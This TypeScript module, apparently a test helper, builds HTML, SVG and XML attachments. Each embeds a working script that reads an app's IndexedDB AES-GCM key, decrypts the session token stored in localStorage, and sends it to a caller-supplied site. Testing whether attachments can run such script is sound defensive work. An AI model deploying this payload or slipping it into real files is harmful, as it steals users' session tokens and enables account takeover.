/**
 * Attachments that try to take over the session of whoever opens them: a script that marks
 * its start at the other site at once, then reads the web store's key and its sealed token set
 * and sends the token set there. The store's names are those of the app's web variant.
 */
function stealScript(site: string, kind: string): string {
  return `(function () {
  var site = ${JSON.stringify(site)}, kind = ${JSON.stringify(kind)};
  new Image().src = site + '/ran/' + kind;
  function bytes(text) {
    var binary = atob(text), out = new Uint8Array(binary.length);
    for (var i = 0; i < binary.length; i++) out[i] = binary.charCodeAt(i);
    return out;
  }
  var opening = indexedDB.open('pravon-secure-store');
  opening.onsuccess = function () {
    var reading = opening.result.transaction('keys').objectStore('keys').get('aes-gcm');
    reading.onsuccess = function () {
      var name = 'pv.secure._x40token';
      var parts = (localStorage.getItem(name) || '.').split('.');
      crypto.subtle
        .decrypt(
          { name: 'AES-GCM', iv: bytes(parts[0]), additionalData: new TextEncoder().encode(name) },
          reading.result,
          bytes(parts[1]),
        )
        .then(function (plain) {
          return fetch(site + '/loot/' + kind, {
            method: 'POST',
            mode: 'no-cors',
            body: new TextDecoder().decode(plain),
          });
        });
    };
  };
})();`;
}

export type HostileKind = 'html' | 'svg' | 'xml';

/** A file of that kind whose script, once run as a document, sends the token set to site. */
export function hostileFile(kind: HostileKind, site: string, tag: string = kind): Buffer {
  const script = stealScript(site, tag);
  const text = {
    html: `<!doctype html><html><body><p>Site report</p><script>${script}</script></body></html>`,
    svg: `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><rect width="120" height="40" fill="teal"/><script><![CDATA[${script}]]></script></svg>`,
    xml: `<?xml version="1.0"?><report xmlns:h="http://www.w3.org/1999/xhtml"><h:script><![CDATA[${script}]]></h:script></report>`,
  }[kind];
  return Buffer.from(text, 'utf8');
}
